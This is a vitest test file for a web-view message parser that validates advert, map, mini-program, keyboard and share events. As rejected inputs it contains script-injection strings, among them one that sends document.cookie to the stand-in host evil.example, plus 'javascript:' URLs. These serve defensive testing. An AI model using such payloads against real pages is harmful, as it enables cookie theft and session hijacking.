/*
 * Feeds hand-made message batches to `readMessage` and checks the record it returns, or null where
 * the message is dropped. Its second argument says whether the chat host is reading, which changes
 * the result for the keyboard event. Separate tables pin `callbackName`, which gives the name back
 * or an empty string, and `shareFromMessage`, which turns a setShare record into a switch and the
 * share fields.
 */
import { describe, expect, it } from 'vitest'
import { callbackName, readMessage, shareFromMessage } from './messages'

/**
 * The rest parameter makes `data` an array whatever is passed, so the row with `data: 'x'` has to
 * write its event out by hand.
 */
const batch = (...data: unknown[]) => ({ data })

describe('reading a message of the web page', () => {
  // The first entry alone decides: a string there gives null even with a valid record behind it.
  // Values come out in one type, so `adpid` 12 becomes '12' and latitude '39.9' becomes 39.9.
  // Latitude 91 is past the limit of 90 and drops the whole message.
  it.each([
    ['an empty batch', batch(), null],
    ['a first entry that is not a record', batch('setShare', { event: 'hideAppBottom' }), null],
    ['no data list', { data: 'x' }, null],
    ['a setShare without its button list', batch({ event: 'setShare', value: { url: 'https://a.test' } }), null],
    ['an advert request without value', batch({ event: 'loadJuheAd' }), null],
    ['only the first of two objects', batch({ event: 'hideAppBottom' }, { event: 'showAppBottom' }), { event: 'hideAppBottom' }],
    [
      'an advert preload',
      batch({ event: 'loadJuheAd', value: { adpid: 12, callback_name: 'shop.onAdvert' } }),
      { event: 'loadJuheAd', adpid: '12', callback_name: 'shop.onAdvert' },
    ],
    [
      'a map request with numbers as text',
      batch({ event: 'openMap', value: { name: 'N', latitude: '39.9', longitude: '116.4', scale: 16, address: 'A' } }),
      { event: 'openMap', name: 'N', latitude: 39.9, longitude: 116.4, scale: 16, address: 'A' },
    ],
    ['a map request off the globe', batch({ event: 'openMap', value: { latitude: 91, longitude: 0 } }), null],
    ['a map request with no number', batch({ event: 'openMap', value: { latitude: 'north', longitude: '' } }), null],
    [
      'the old form of a mini-program launch',
      batch({ orginid: 'gh_1', path: 'pages/a' }),
      { event: 'openMiniProgram', orginid: 'gh_1', path: 'pages/a' },
    ],
    [
      'an unknown event as that old form',
      batch({ event: 'somethingElse', orginid: 'gh_1' }),
      { event: 'openMiniProgram', orginid: 'gh_1', path: '' },
    ],
  ])('%s', (_name, event, want) => {
    expect(readMessage(event, false)).toEqual(want)
  })

  it('the keyboard message is the chat host’s only; elsewhere it is the old launch form', () => {
    const event = batch({ event: 'getKeyBoardHeight', callback: 'chat.onKeyboard' })
    expect(readMessage(event, true)).toEqual({ event: 'getKeyBoardHeight', callback: 'chat.onKeyboard' })
    // The absent `orginid` and `path` come out as empty strings, not undefined.
    expect(readMessage(event, false)).toEqual({ event: 'openMiniProgram', orginid: '', path: '' })
  })

  it('a keyboard message with a hostile callback is dropped', () => {
    expect(readMessage(batch({ event: 'getKeyBoardHeight', callback: 'alert(document.cookie)//' }), true)).toBeNull()
  })
})

describe('callback names', () => {
  // The whole value must be identifiers joined by single dots, so a good beginning is not enough:
  // 'a.b' followed by a line separator gives ''. The number 42 is refused too, not turned into
  // text as `adpid` is.
  it.each([
    ['onAdvert', 'onAdvert'],
    ['shop.page.onAdvert', 'shop.page.onAdvert'],
    ['$_cb1', '$_cb1'],
    ['alert(1)', ''],
    ['a;b', ''],
    ["x');fetch('//evil.example?c='+document.cookie);('", ''],
    ['a..b', ''],
    ['.a', ''],
    ['1abc', ''],
    ['a b', ''],
    ['a\nb', ''],
    ['a.b\u2028', ''],
    [42, ''],
  ])('%j is taken as %j', (name, want) => {
    expect(callbackName(name)).toBe(want)
  })

  it('an advert callback that is not a plain name leaves nobody waiting', () => {
    // Unlike the keyboard message, the advert request survives a bad callback and only loses the
    // name.
    expect(readMessage(batch({ event: 'openJuheAd', value: { adpid: '1', callback_name: 'x()' } }), false)).toEqual({
      event: 'openJuheAd',
      adpid: '1',
      callback_name: '',
    })
  })
})

describe('setShare', () => {
  const message = (show_btns: unknown[], url: string) => ({
    event: 'setShare' as const,
    show_btns,
    url,
    title: 'T',
    description: 'D',
    album: 'https://a.test/p.png',
  })

  // Both conditions must hold, and position matters: 'sendFriend' in second place leaves sharing
  // off.
  it.each([
    ['sendFriend first with an address turns sharing on', ['sendFriend', 'x'], 'https://a.test/p', true],
    ['an empty address turns it off', ['sendFriend'], '', false],
    ['another first button turns it off', ['poster', 'sendFriend'], 'https://a.test/p', false],
    ['no buttons turn it off', [], 'https://a.test/p', false],
    ['a script address turns it off', ['sendFriend'], 'javascript:alert(1)', false],
  ])('%s', (_name, buttons, url, on) => {
    const result = shareFromMessage(message(buttons, url))
    expect(result.canShare).toBe(on)
    // When sharing is off all four fields must be empty, so the title 'T' of a refused message is
    // not kept. When on, `description` arrives as `descripe` and `album` as `image`.
    expect(result.shareParam).toEqual(
      on ? { url, title: 'T', descripe: 'D', image: 'https://a.test/p.png' } : { url: '', title: '', descripe: '', image: '' },
    )
  })
})
